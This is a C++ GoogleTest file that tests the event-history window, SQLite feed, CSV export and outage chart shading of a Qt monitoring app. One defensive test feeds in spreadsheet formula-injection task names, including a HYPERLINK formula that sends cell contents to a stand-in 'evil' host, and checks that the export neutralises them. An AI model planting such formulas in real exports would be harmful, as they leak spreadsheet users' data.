// The history as the program uses it: the feed the session calls, the "事件记录" window on real
// widgets, and the outages shaded on a task's chart.
#include "monitor/task_list.h"
#include "session/history_feed.h"
#include "tests/support/box_recorder.h"
#include "tests/support/csv_reader.h"
#include "tests/support/report_rows_fixture.h"
#include "tests/support/scoped_env.h"
#include "tests/support/scoped_time_zone.h"
#include "tests/support/settle.h"
#include "tests/support/temp_workdir.h"
#include "tests/support/window_parts.h"
#include "views/chart_window.h"
#include "views/history_window.h"

#include <QAbstractSeries>
#include <QApplication>
#include <QAreaSeries>
#include <QChart>
#include <QCheckBox>
#include <QComboBox>
#include <QLabel>
#include <QLineSeries>
#include <QScrollBar>
#include <QStandardItemModel>
#include <QTableView>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <limits>
#include <map>
#include <set>

namespace zarvo::test {
namespace {

using history::EventKind;
using history::ServiceFault;
using history::TaskSeen;
using ::testing::HasSubstr;
using ::testing::StartsWith;
using Clock = std::chrono::system_clock;

// 2026-12-01 00:00:00 UTC.
const Clock::time_point kNow = Clock::time_point(std::chrono::seconds(1796083200));

Clock::time_point At(int seconds) {
    return kNow + std::chrono::seconds(seconds);
}

const history::AccountKey kDemo{.service = "http://127.0.0.1:9", .userName = "demo"};

// Task `id` of the demo account as the filter lists it, named as Tasks() names it.
history::TaskName DemoTask(const std::string& id) {
    return {.task = {.account = kDemo, .taskKey = TaskKeyOf({.id = id})},
            .taskId = id,
            .name = "任务" + id};
}

// `count` tasks with ids "1".."count", all failing or all passing.
std::vector<TaskSeen> Tasks(int count, bool failing) {
    std::vector<TaskSeen> tasks;
    for (int i = 1; i <= count; ++i) {
        tasks.push_back(
            {.id = std::to_string(i), .name = "任务" + std::to_string(i), .failing = failing});
    }
    return tasks;
}

// The window's table of events, and the rows it shows.
QTableView* EventsTable(const HistoryWindow& window) {
    return NamedChild<QTableView>(window, "tableEvents");
}

HistoryModel& Rows(const HistoryWindow& window) {
    return *qobject_cast<HistoryModel*>(EventsTable(window)->model());
}

QString StatusText(const HistoryWindow& window) {
    return NamedChild<QLabel>(window, "labelStatus")->text();
}

// Where the chart shades outages: each band's left and right edge on the date axis.
// The task filter's entries as the open list shows them: a heading in brackets, the entries
// grouped under one indented by their short text.
std::vector<std::string> FilterEntries(const QComboBox& tasks) {
    std::vector<std::string> entries;
    const auto* items = qobject_cast<const QStandardItemModel*>(tasks.model());
    for (int row = 0; row < tasks.count(); ++row) {
        const QStandardItem* item = items->item(row);
        const QVariant grouped = item->data(Qt::UserRole + 1);
        if (!item->isEnabled()) {
            entries.push_back("[" + item->text().toStdString() + "]");
        } else if (grouped.isValid()) {
            entries.push_back("  " + grouped.toString().toStdString());
        } else {
            entries.push_back(item->text().toStdString());
        }
    }
    return entries;
}

std::vector<history::AxisSpan> ShadedSpans(const ChartWindow& chart) {
    std::vector<history::AxisSpan> spans;
    for (QAbstractSeries* series : ChartOf(chart)->series()) {
        if (series->objectName() != "seriesOutages") {
            continue;
        }
        const QList<QPointF> outline = static_cast<QAreaSeries*>(series)->upperSeries()->points();
        for (qsizetype i = 0; i + 3 < outline.size(); i += 4) {
            spans.push_back({.left = outline[i].x(), .right = outline[i + 3].x()});
        }
    }
    return spans;
}

std::vector<std::string> Column(const HistoryModel& model, int column) {
    std::vector<std::string> texts;
    for (int row = 0; row < model.rowCount(); ++row) {
        texts.push_back(
            model.data(model.index(row, column), Qt::DisplayRole).toString().toStdString());
    }
    return texts;
}

int Occurrences(const std::string& text, const std::string& part) {
    int count = 0;
    for (auto at = text.find(part); at != std::string::npos; at = text.find(part, at + 1)) {
        ++count;
    }
    return count;
}

// Waits until the feed has written what it was handed and the windows have caught up.
void Written(HistoryFeed& feed) {
    ASSERT_TRUE(Settle(feed));
    ProcessEvents(3);
}

class HistoryTest : public testing::Test {
protected:
    std::filesystem::path file() const { return dir.path() / "data" / "history.sqlite"; }

    TempWorkDir dir;
    ScopedTimeZone zone{"Asia/Shanghai"};
    BoxRecorder boxes;
};

TEST_F(HistoryTest, TheFileLivesInTheUsersDataFolder) {
    {
        ScopedEnv data("XDG_DATA_HOME", "/srv/data");
        EXPECT_EQ(HistoryFilePath(), "/srv/data/zarvo/history.sqlite");
    }
    ScopedEnv relative("XDG_DATA_HOME", "relative/data");
    ScopedEnv home("HOME", "/home/someone");
    EXPECT_EQ(HistoryFilePath(), "/home/someone/.local/share/zarvo/history.sqlite");
}

TEST_F(HistoryTest, FeedSignalsOnlyRefreshesThatWroteRows) {
    HistoryFeed feed(file(), 365);
    Written(feed);
    ASSERT_NE(feed.store(), nullptr);
    int notices = 0;
    QObject::connect(&feed, &HistoryFeed::rowsAdded, [&] { ++notices; });
    feed.recordStarted(kDemo, At(0));
    feed.recordTaskList(kDemo, Tasks(3, false), At(1));
    feed.recordTaskList(kDemo, Tasks(3, false), At(2));  // nothing changed
    feed.recordServiceFailure(kDemo, ServiceFault::TimedOut, At(3));
    feed.recordServiceFailure(kDemo, ServiceFault::TimedOut, At(4));  // the same outage
    feed.recordServiceRecovered(kDemo, At(5));
    feed.recordStopped(kDemo, At(6));
    Written(feed);
    EXPECT_EQ(notices, 5);
    EXPECT_TRUE(feed.statusText().isEmpty());
}

// Every row, oldest first, read through a connection of the test's own.
std::vector<history::Event> AllRows(const std::filesystem::path& file) {
    history::Store::Opened opened = history::Store::Open(file, {.taskKey = HistoryTaskKeys()}, 0);
    std::vector<history::Event> rows;
    EXPECT_NE(opened.store, nullptr) << opened.status.message;
    if (opened.store) {
        EXPECT_TRUE(opened.store->page({}, std::nullopt, 1'000'000, rows).ok());
    }
    std::reverse(rows.begin(), rows.end());
    return rows;
}

// Refreshes handed over faster than they are written are written in the order handed, one
// transaction each: each flip of every task is one time's rows, and each 恢复 carries the time of
// the 异常 before it, which only holds when the recorder saw the refreshes in order.
TEST_F(HistoryTest, WritesKeepTheOrderTheyWereHandedOverIn) {
    constexpr int kTasks = 20;
    constexpr int kRefreshes = 120;
    HistoryFeed feed(file(), 365);
    int notices = 0;
    QObject::connect(&feed, &HistoryFeed::rowsAdded, [&] { ++notices; });
    feed.recordStarted(kDemo, At(0));
    for (int refresh = 1; refresh <= kRefreshes; ++refresh) {
        feed.recordTaskList(kDemo, Tasks(kTasks, refresh % 2 == 0), At(refresh));
        if (refresh % 30 == 0) {
            feed.recordServiceFailure(kDemo, ServiceFault::Unreachable, At(refresh));
        }
    }
    feed.recordStopped(kDemo, At(kRefreshes + 1));
    Written(feed);
    // The service's recoveries go with the next refresh's rows.
    EXPECT_EQ(notices, 1 + kRefreshes + kRefreshes / 30 + 1);
    EXPECT_TRUE(feed.statusText().isEmpty());

    const std::vector<history::Event> rows = AllRows(file());
    ASSERT_FALSE(rows.empty());
    const history::Seconds kStart =
        std::chrono::duration_cast<std::chrono::seconds>(kNow.time_since_epoch()).count();
    EXPECT_EQ(rows.front().kind, EventKind::Started);
    EXPECT_EQ(rows.back().kind, EventKind::Stopped);
    std::map<history::Seconds, std::vector<EventKind>> kindsAt;
    for (std::size_t i = 0; i < rows.size(); ++i) {
        if (i > 0) {
            EXPECT_LE(rows[i - 1].time, rows[i].time) << "row " << rows[i].id;
        }
        kindsAt[rows[i].time - kStart].push_back(rows[i].kind);
        if (rows[i].kind == EventKind::Recovered) {
            ASSERT_TRUE(rows[i].since.has_value());
            EXPECT_EQ(rows[i].time - *rows[i].since, 1) << "row " << rows[i].id;
        }
    }
    for (int refresh = 1; refresh <= kRefreshes; ++refresh) {
        SCOPED_TRACE(refresh);
        const EventKind flip = refresh == 1       ? EventKind::Added
                               : refresh % 2 == 0 ? EventKind::Failing
                                                  : EventKind::Recovered;
        std::vector<EventKind> expected;
        if (refresh % 30 == 1 && refresh > 1) {
            expected.push_back(EventKind::ServiceRecovered);
        }
        expected.insert(expected.end(), kTasks, flip);
        if (refresh % 30 == 0) {
            expected.push_back(EventKind::Unreachable);
        }
        EXPECT_EQ(kindsAt[refresh], expected);
    }
}

// The windows read through a connection of their own while the writer thread writes: every
// read succeeds and sees whole refreshes only, never the rows of a transaction still open.
TEST_F(HistoryTest, ReadsWhileTheWriterWritesSeeWholeRefreshes) {
    constexpr int kTasks = 500;
    HistoryFeed feed(file(), 365);
    Written(feed);
    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
    WriteFile("1.zv", "<report>" + FullRow("2026-12-01", "90", "120", "30", "900") + "</report>");
    ChartWindow chart("任务1", std::string("1.zv"));
    ShowOutagesOnChart(chart, feed, DemoTask("1").task);
    for (int refresh = 0; refresh < 40; ++refresh) {
        feed.recordTaskList(kDemo, Tasks(kTasks, refresh % 2 == 1), At(refresh * 60));
    }
    int reads = 0;
    do {
        ASSERT_NE(feed.store(), nullptr);
        std::int64_t rows = 0;
        ASSERT_TRUE(feed.store()->count({}, rows).ok());
        EXPECT_EQ(rows % kTasks, 0) << rows;
        std::vector<history::Event> page;
        ASSERT_TRUE(feed.store()->page({}, std::nullopt, kTasks + 1, page).ok());
        if (page.size() == kTasks + 1) {
            EXPECT_NE(page.front().time, page.back().time);
        }
        ++reads;
        QCoreApplication::processEvents();
    } while (!feed.isSettled());
    Written(feed);
    EXPECT_GT(reads, 0);
    // The window and the chart followed every refresh as it was written.
    EXPECT_EQ(Rows(*window).rowCount(), 40 * kTasks);
    EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn).front(), "异常");
    EXPECT_EQ(ShadedSpans(chart).size(), 20u);
    std::vector<history::Outage> outages;
    ASSERT_TRUE(
        feed.store()
            ->outages(DemoTask("1").task, 0, std::numeric_limits<history::Seconds>::max(), outages)
            .ok());
    EXPECT_EQ(outages.size(), 20u);
}

// The feed's end waits for what it was handed: the last refreshes and the stop are in the file.
TEST_F(HistoryTest, NothingHandedOverIsLostAtTheEnd) {
    constexpr int kTasks = 1000;
    constexpr int kRefreshes = 30;
    {
        HistoryFeed feed(file(), 365);
        for (int refresh = 0; refresh < kRefreshes; ++refresh) {
            feed.recordTaskList(kDemo, Tasks(kTasks, refresh % 2 == 1), At(refresh));
        }
        feed.recordStopped(kDemo, At(kRefreshes));
    }
    const std::vector<history::Event> rows = AllRows(file());
    EXPECT_EQ(rows.size(), static_cast<std::size_t>(kTasks * kRefreshes + 1));
    ASSERT_FALSE(rows.empty());
    EXPECT_EQ(rows.back().kind, EventKind::Stopped);
}

TEST_F(HistoryTest, TheDailyPruningKeepsTheRetention) {
    HistoryFeed feed(file(), 2);
    feed.recordTaskList(kDemo, Tasks(2, false), At(0));
    feed.recordTaskList(kDemo, Tasks(2, true), At(3 * 86400));
    std::int64_t rows = 0;
    feed.prune(At(3 * 86400));
    Written(feed);
    ASSERT_TRUE(feed.store()->count({}, rows).ok());
    EXPECT_EQ(rows, 2);  // the two 新增 of day 0 are past the two days kept
    // Rows are old by the clock and by the newest row both: nothing newer, nothing goes.
    feed.prune(At(30 * 86400));
    Written(feed);
    ASSERT_TRUE(feed.store()->count({}, rows).ok());
    EXPECT_EQ(rows, 2);
    feed.recordTaskList(kDemo, Tasks(2, false), At(31 * 86400));
    feed.prune(At(31 * 86400));
    Written(feed);
    ASSERT_TRUE(feed.store()->count({}, rows).ok());
    EXPECT_EQ(rows, 2);  // the two 恢复 of day 31
    EXPECT_TRUE(feed.statusText().isEmpty());
}

TEST_F(HistoryTest, WindowFillsPageByPageNewestFirst) {
    HistoryFeed feed(file(), 365);
    // 500 新增, then 500 异常 and 500 恢复: 1 500 rows.
    feed.recordTaskList(kDemo, Tasks(500, false), At(0));
    feed.recordTaskList(kDemo, Tasks(500, true), At(60));
    feed.recordTaskList(kDemo, Tasks(500, false), At(180));
    Written(feed);

    HistoryWindow* window = ShowHistoryWindow(feed, nullptr);
    std::unique_ptr<HistoryWindow> owner(window);
    Written(feed);
    HistoryModel& model = Rows(*window);
    EXPECT_EQ(model.rowCount(), HistoryModel::kPageSize);
    EXPECT_EQ(Column(model, HistoryModel::EventColumn).front(), "恢复");
    EXPECT_EQ(Column(model, HistoryModel::TimeColumn).front(), "2026-12-01 08:03:00");
    EXPECT_EQ(Column(model, HistoryModel::DurationColumn).front(), "2 分");

    // Scrolling to the end fetches the next pages, until every row is there once.
    QScrollBar* scroll = EventsTable(*window)->verticalScrollBar();
    for (int turn = 0; turn < 20 && model.canFetchMore({}); ++turn) {
        scroll->setValue(scroll->maximum());
        Written(feed);
    }
    ASSERT_EQ(model.rowCount(), 1500);
    std::set<std::int64_t> ids;
    for (std::size_t i = 0; i < model.rows().size(); ++i) {
        ids.insert(model.rows()[i].id);
        if (i > 0) {
            EXPECT_GT(std::pair(model.rows()[i - 1].time, model.rows()[i - 1].id),
                      std::pair(model.rows()[i].time, model.rows()[i].id));
        }
    }
    EXPECT_EQ(ids.size(), 1500u);
    EXPECT_EQ(Column(model, HistoryModel::EventColumn).back(), "新增");
}

TEST_F(HistoryTest, FiltersByTaskAndToFailuresAndRecoveries) {
    HistoryFeed feed(file(), 365);
    feed.recordTaskList(kDemo, Tasks(3, false), At(0));
    feed.recordTaskList(
        kDemo, {{.id = "1", .name = "任务1"}, {.id = "2", .name = "任务2", .failing = true}},
        At(60));
    feed.recordServiceFailure(kDemo, ServiceFault::Unreachable, At(120));
    feed.recordTaskList(kDemo, Tasks(2, false), At(180));
    Written(feed);

    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr, DemoTask("2")));
    Written(feed);
    auto* tasks = window->findChild<QComboBox*>("comboTask");
    ASSERT_NE(tasks, nullptr);
    EXPECT_EQ(tasks->currentText(), "任务2（2）");
    EXPECT_EQ(tasks->itemText(0), "全部监控项目");
    EXPECT_EQ(tasks->count(), 4);
    EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn),
              (std::vector<std::string>{"恢复", "异常", "新增"}));

    window->findChild<QCheckBox*>("checkFailuresOnly")->setChecked(true);
    EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn),
              (std::vector<std::string>{"恢复", "异常"}));
    EXPECT_EQ(Column(Rows(*window), HistoryModel::DurationColumn),
              (std::vector<std::string>{"2 分", ""}));

    tasks->setCurrentIndex(0);
    EXPECT_EQ(Column(Rows(*window), HistoryModel::TaskColumn),
              (std::vector<std::string>{"任务2", "任务2"}));
    window->findChild<QCheckBox*>("checkFailuresOnly")->setChecked(false);
    EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn),
              (std::vector<std::string>{"恢复", "服务恢复", "无法连接", "移除", "异常", "新增",
                                        "新增", "新增"}));
    EXPECT_EQ(Column(Rows(*window), HistoryModel::TaskColumn)[1], "账号 demo");

    // Opening again raises the same window, now filtered to another task.
    EXPECT_EQ(ShowHistoryWindow(feed, nullptr, DemoTask("3")), window.get());
    EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn),
              (std::vector<std::string>{"移除", "新增"}));
}

TEST_F(HistoryTest, NewRowsArriveWhileTheWindowIsOpen) {
    HistoryFeed feed(file(), 365);
    feed.recordTaskList(kDemo, Tasks(2, false), At(0));
    Written(feed);
    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
    Written(feed);
    ASSERT_EQ(Rows(*window).rowCount(), 2);

    feed.recordTaskList(kDemo,
                        {{.id = "1", .name = "任务1", .failing = true},
                         {.id = "2", .name = "任务2"},
                         {.id = "3", .name = "新任务"}},
                        At(60));
    Written(feed);
    EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn),
              (std::vector<std::string>{"新增", "异常", "新增", "新增"}));
    // The new task can be chosen in the filter at once.
    EXPECT_GE(window->findChild<QComboBox*>("comboTask")->findText("新任务（3）"), 0);

    window->setTaskFilter(DemoTask("2"));
    feed.recordTaskList(kDemo, Tasks(2, true), At(120));
    Written(feed);
    EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn),
              (std::vector<std::string>{"异常", "新增"}));
}

TEST_F(HistoryTest, ExportsTheRowsShownAsCsv) {
    HistoryFeed feed(file(), 365);
    feed.recordTaskList(kDemo, {{.id = "1", .name = "登录,\"接口\"\n二"}}, At(0));
    feed.recordTaskList(kDemo, {{.id = "1", .name = "登录,\"接口\"\n二", .failing = true}}, At(60));
    std::vector<TaskSeen> many = Tasks(300, false);
    many[0].name = "登录,\"接口\"\n二";
    feed.recordTaskList(kDemo, many, At(3600 + 60));
    Written(feed);
    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
    NamedChild<QCheckBox>(*window, "checkFailuresOnly")->setChecked(true);
    Written(feed);

    ASSERT_TRUE(window->exportCsv("events.csv"));
    const std::string text = ReadFile("events.csv");
    ASSERT_THAT(text, StartsWith("\xEF\xBB\xBF"));
    const auto records = ParseCsv(std::string_view(text).substr(3));
    ASSERT_TRUE(records);
    EXPECT_EQ(*records, (CsvRecords{{"时间", "监控项目", "事件", "持续时间"},
                                    {"2026-12-01 09:01:00", "登录,\"接口\"\n二", "恢复", "1 小时"},
                                    {"2026-12-01 08:01:00", "登录,\"接口\"\n二", "异常", ""}}));
    EXPECT_TRUE(boxes.boxes().empty());

    // Without the filter: every row, also those the table has not fetched yet.
    NamedChild<QCheckBox>(*window, "checkFailuresOnly")->setChecked(false);
    ASSERT_LT(Rows(*window).rowCount(), 302);
    ASSERT_TRUE(window->exportCsv("all.csv"));
    const auto all = ParseCsv(std::string_view(ReadFile("all.csv")).substr(3));
    ASSERT_TRUE(all);
    EXPECT_EQ(all->size(), 1u + 302u);
}

// A task named like a formula must not run as one in a spreadsheet that opens the export.
TEST_F(HistoryTest, FormulaLikeNamesAreExportedAsText) {
    HistoryFeed feed(file(), 365);
    feed.recordTaskList(kDemo,
                        {{.id = "1", .name = "=HYPERLINK(\"http://evil/\"&A1)"},
                         {.id = "2", .name = "@SUM(A1)"},
                         {.id = "3", .name = "-2+3"}},
                        At(0));
    Written(feed);
    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
    Written(feed);
    ASSERT_TRUE(window->exportCsv("events.csv"));
    const std::string text = ReadFile("events.csv");
    EXPECT_THAT(text, HasSubstr(",\"'=HYPERLINK(\"\"http://evil/\"\"&A1)\","));
    const auto records = ParseCsv(std::string_view(text).substr(3));
    ASSERT_TRUE(records);
    ASSERT_EQ(records->size(), 4u);
    EXPECT_EQ((*records)[1][1], "'-2+3");
    EXPECT_EQ((*records)[2][1], "'@SUM(A1)");
    EXPECT_EQ((*records)[3][1], "'=HYPERLINK(\"http://evil/\"&A1)");
    // The window shows the names as they are.
    EXPECT_EQ(Column(Rows(*window), HistoryModel::TaskColumn).back(),
              "=HYPERLINK(\"http://evil/\"&A1)");
}

// The clock went back an hour while the window was open: the rows recorded since carry earlier
// times than those shown. The table, scrolled to its end, and the export hold every row once.
TEST_F(HistoryTest, AfterTheClockWentBackEveryRowShowsOnce) {
    HistoryFeed feed(file(), 365);
    feed.recordTaskList(kDemo, Tasks(300, false), At(0));
    Written(feed);
    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
    Written(feed);
    HistoryModel& model = Rows(*window);
    ASSERT_EQ(model.rowCount(), HistoryModel::kPageSize);
    std::vector<TaskSeen> twoFail = Tasks(300, false);
    twoFail[0].failing = true;
    twoFail[1].failing = true;
    feed.recordTaskList(kDemo, twoFail, At(-3600));
    Written(feed);
    EXPECT_EQ(Column(model, HistoryModel::EventColumn).front(), "异常");

    ASSERT_TRUE(window->exportCsv("all.csv"));
    const auto all = ParseCsv(std::string_view(ReadFile("all.csv")).substr(3));
    ASSERT_TRUE(all);
    EXPECT_EQ(all->size(), 1u + 302u);

    QScrollBar* scroll = EventsTable(*window)->verticalScrollBar();
    for (int turn = 0; turn < 20 && model.canFetchMore({}); ++turn) {
        scroll->setValue(scroll->maximum());
        Written(feed);
    }
    std::set<std::int64_t> ids;
    for (const history::Event& row : model.rows()) {
        ids.insert(row.id);
    }
    EXPECT_EQ(model.rowCount(), 302);
    EXPECT_EQ(ids.size(), 302u);
}

// Another account's task of the same id (here: the same user name on another service) neither
// shades this task's chart nor shows under this task in the filter.
TEST_F(HistoryTest, TheChartAndTheFilterKeepAccountsApart) {
    WriteFile("1.zv", "<report>" + FullRow("2026-12-01", "90", "120", "30", "900") +
                          FullRow("2026-12-02", "100", "110", "20", "800") + "</report>");
    HistoryFeed feed(file(), 365);
    const history::AccountKey other{.service = "http://other.example/api", .userName = "demo"};
    feed.recordTaskList(kDemo, Tasks(1, false), At(0));
    feed.recordTaskList(other, Tasks(1, false), At(0));
    feed.recordTaskList(other, Tasks(1, true), At(10 * 3600));
    feed.recordTaskList(other, Tasks(1, false), At(22 * 3600));
    Written(feed);

    ChartWindow chart("任务1", std::string("1.zv"));
    ShowOutagesOnChart(chart, feed, DemoTask("1").task);
    EXPECT_THAT(ShadedSpans(chart), testing::IsEmpty());
    ChartWindow otherChart("任务1", std::string("1.zv"));
    ShowOutagesOnChart(otherChart, feed, {.account = other, .taskKey = "1"});
    EXPECT_EQ(ShadedSpans(otherChart),
              (std::vector<history::AxisSpan>{{.left = 0.25, .right = 0.75}}));

    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr, DemoTask("1")));
    Written(feed);
    EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn), std::vector<std::string>{"新增"});
    auto* tasks = window->findChild<QComboBox*>("comboTask");
    EXPECT_EQ(tasks->currentText(), "任务1（1） — demo @ http://127.0.0.1:9");
    EXPECT_GE(tasks->findText("任务1（1） — demo @ http://other.example/api"), 0);

    // Each account's tasks under a heading of its own, which cannot be chosen; a task that
    // comes later joins its account's group.
    tasks->setCurrentIndex(0);
    feed.recordTaskList(kDemo, Tasks(2, false), At(30 * 3600));
    Written(feed);
    EXPECT_EQ(FilterEntries(*tasks),
              (std::vector<std::string>{"全部监控项目", "[demo @ http://127.0.0.1:9]",
                                        "  任务1（1）", "  任务2（2）",
                                        "[demo @ http://other.example/api]", "  任务1（1）"}));
}

TEST_F(HistoryTest, AFailedExportSaysWhereAndWhy) {
    HistoryFeed feed(file(), 365);
    feed.recordTaskList(kDemo, Tasks(1, false), At(0));
    Written(feed);
    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
    const QString path = QString::fromStdString((dir.path() / "no such folder" / "x.csv").string());
    EXPECT_FALSE(window->exportCsv(path));
    ASSERT_EQ(boxes.boxes().size(), 1u);
    EXPECT_THAT(boxes.boxes()[0].text,
                StartsWith("事件记录没有导出到 " + path.toStdString() + "："));
    EXPECT_GT(boxes.boxes()[0].text.size(),
              ("事件记录没有导出到 " + path.toStdString() + "：").size());
    EXPECT_EQ(boxes.boxes()[0].icon, MessageBox::Icon::Error);
    EXPECT_FALSE(std::filesystem::exists(dir.path() / "no such folder"));
}

TEST_F(HistoryTest, ALockedDatabaseIsReportedOnceAndMonitoringGoesOn) {
    HistoryFeed feed(file(), 365);
    feed.recordTaskList(kDemo, Tasks(2, false), At(0));
    Written(feed);
    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));

    sqlite3* raw = nullptr;
    ASSERT_EQ(sqlite3_open(file().c_str(), &raw), SQLITE_OK);
    history::Connection other(raw);
    ASSERT_TRUE(history::Execute(other.get(), "BEGIN IMMEDIATE").ok());
    testing::internal::CaptureStderr();
    feed.recordTaskList(kDemo, Tasks(2, true), At(60));
    feed.recordTaskList(kDemo, Tasks(2, true), At(120));
    // The rows wait for the lock while the window goes on, and it says why.
    ASSERT_TRUE(WaitUntil([&] { return !StatusText(*window).isEmpty(); }));
    EXPECT_FALSE(feed.isSettled());
    EXPECT_THAT(StatusText(*window).toStdString(),
                StartsWith("事件记录暂时无法写入：数据库被另一个程序锁定"));
    EXPECT_TRUE(window->findChild<QLabel*>("labelStatus")->isVisible());

    ASSERT_TRUE(history::Execute(other.get(), "COMMIT").ok());
    feed.recordTaskList(kDemo, Tasks(2, true), At(180));
    Written(feed);
    const std::string said = testing::internal::GetCapturedStderr();
    EXPECT_EQ(Occurrences(said, "数据库被另一个程序锁定"), 1) << said;
    EXPECT_TRUE(feed.statusText().isEmpty());
    EXPECT_TRUE(StatusText(*window).isEmpty());
    Written(feed);
    // Nothing was dropped: the failures carry the time of the refresh that saw them.
    EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn),
              (std::vector<std::string>{"异常", "异常", "新增", "新增"}));
    EXPECT_EQ(Column(Rows(*window), HistoryModel::TimeColumn)[0],
              history::LocalTimeText(1796083200 + 60));
}

TEST_F(HistoryTest, AHistoryThatCannotBeWrittenLeavesMonitoringAlone) {
    WriteFile(dir.path() / "data", "a file where the folder should be");
    testing::internal::CaptureStderr();
    HistoryFeed feed(file(), 365);
    feed.recordStarted(kDemo, At(0));
    feed.recordTaskList(kDemo, Tasks(2, true), At(1));
    Written(feed);
    const std::string said = testing::internal::GetCapturedStderr();
    EXPECT_EQ(feed.store(), nullptr);
    EXPECT_EQ(Occurrences(said, "事件记录不可用"), 1) << said;
    EXPECT_THAT(feed.statusText().toStdString(), StartsWith("事件记录不可用：无法写入 "));

    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
    EXPECT_EQ(Rows(*window).rowCount(), 0);
    EXPECT_EQ(StatusText(*window), feed.statusText());
}

TEST_F(HistoryTest, ADamagedFileIsMovedAsideAndANewHistoryBegins) {
    std::filesystem::create_directories(file().parent_path());
    WriteFile(file(), std::string(4096, '\x01'));
    testing::internal::CaptureStderr();
    HistoryFeed feed(file(), 365);
    Written(feed);
    const std::string said = testing::internal::GetCapturedStderr();
    ASSERT_NE(feed.store(), nullptr);
    EXPECT_THAT(said, HasSubstr("history.sqlite.broken-"));
    EXPECT_THAT(feed.statusText().toStdString(), StartsWith("事件记录文件已损坏"));
    feed.recordTaskList(kDemo, Tasks(1, false), At(0));
    Written(feed);
    EXPECT_TRUE(feed.statusText().isEmpty());
    std::vector<std::string> names = FolderEntries(file().parent_path());
    EXPECT_THAT(names, testing::Contains(testing::StartsWith("history.sqlite.broken-")));
}

TEST_F(HistoryTest, TheChartShadesTheTasksOutagesAndFollowsNewOnes) {
    WriteFile("1.zv", "<report>" + FullRow("2026-12-01", "90", "120", "30", "900") +
                          FullRow("2026-12-02", "100", "110", "20", "800") + "</report>");
    HistoryFeed feed(file(), 365);
    // In Shanghai: failing from 2026-12-01 18:00 to 2026-12-02 06:00.
    feed.recordTaskList(kDemo, Tasks(1, false), At(0));
    feed.recordTaskList(kDemo, Tasks(1, true), At(10 * 3600));
    feed.recordTaskList(kDemo, Tasks(1, false), At(22 * 3600));
    Written(feed);

    ChartWindow chart("任务1", std::string("1.zv"));
    ShowOutagesOnChart(chart, feed, DemoTask("1").task);
    EXPECT_EQ(ShadedSpans(chart), (std::vector<history::AxisSpan>{{.left = 0.25, .right = 0.75}}));
    bool shaded = false;
    for (QAbstractSeries* series : ChartOf(chart)->series()) {
        shaded = shaded || series->objectName() == "seriesOutages";
    }
    EXPECT_TRUE(shaded);

    // A new outage at 2026-12-02 12:00 shows without reopening, open until now.
    feed.recordTaskList(kDemo, Tasks(1, true), At(28 * 3600));
    Written(feed);
    ASSERT_EQ(ShadedSpans(chart).size(), 2u);
    EXPECT_DOUBLE_EQ(ShadedSpans(chart)[1].left, 1.0);
}

}  // namespace
}  // namespace zarvo::test
